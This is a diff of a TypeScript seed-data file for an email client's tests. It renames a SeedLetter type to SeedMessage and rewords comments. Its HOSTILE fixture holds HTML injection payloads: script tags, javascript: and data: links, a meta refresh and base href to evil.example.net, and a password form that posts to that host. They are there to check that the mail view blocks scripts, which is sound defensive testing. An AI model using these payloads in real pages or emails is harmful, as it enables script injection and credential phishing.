@@ -1,5 +1,5 @@
 import { CONTENT_BASE } from '../../mail/types';
-import { paragraphs, person, type SeedLetter } from '../letter';
+import { paragraphs, person, type SeedMessage } from '../seedMessage';
 import { SHOPLY, TIDE } from './people';
 
 const picture = (name: string) => `${CONTENT_BASE}/mail/${name}`;
@@ -37,7 +37,7 @@ const FIXED_COLOURS = `<table width="100%" bgcolor="#ffffff" cellpadding="16"><t
 <div style="background:#001a66;color:#ffffff;padding:16px">White on deep blue: the ceiling.</div>
 <p style="color:#000">Which of the three do you like best?</p>`;
 
-/** Every way to run a script that a page must not fall for; each would name the page "p". */
+/** Many ways to run a script in a mail's page. The page must block all. A script that runs names the page "p". */
 const HOSTILE = `<base href="https://evil.example.net/">
 <meta http-equiv="refresh" content="0;url=https://evil.example.net/">
 <!-- <head> --><script>document.title='p'</script>
@@ -49,8 +49,8 @@ const HOSTILE = `<base href="https://evil.example.net/">
 <p><a href="javascript:document.title='p'">Take it</a> <a href="data:text/html,<script>parent.document.title='p'</script>">or this one</a></p>
 <form action="https://evil.example.net/take"><input name="password" autofocus onfocus="document.title='p'"><button>Send</button></form>`;
 
-/** Letters that companies send: newsletters, shops, traps and pages that are hard to show. */
-export function newsletters(): [number, SeedLetter][] {
+/** Messages from companies: newsletters, shops, phishing and pages that are hard to display. */
+export function newsletters(): [number, SeedMessage][] {
   return [
     [
       87,
@@ -131,8 +131,8 @@ const TOPICS = [
   'What the tide tells about the weather of next week.',
 ];
 
-/** Plain mail for paging and search. */
-export function digest(number: number): SeedLetter {
+/** Plain messages for testing pages and search. */
+export function digest(number: number): SeedMessage {
   const topic = TOPICS[number % TOPICS.length]!;
   return {
     from: TIDE,
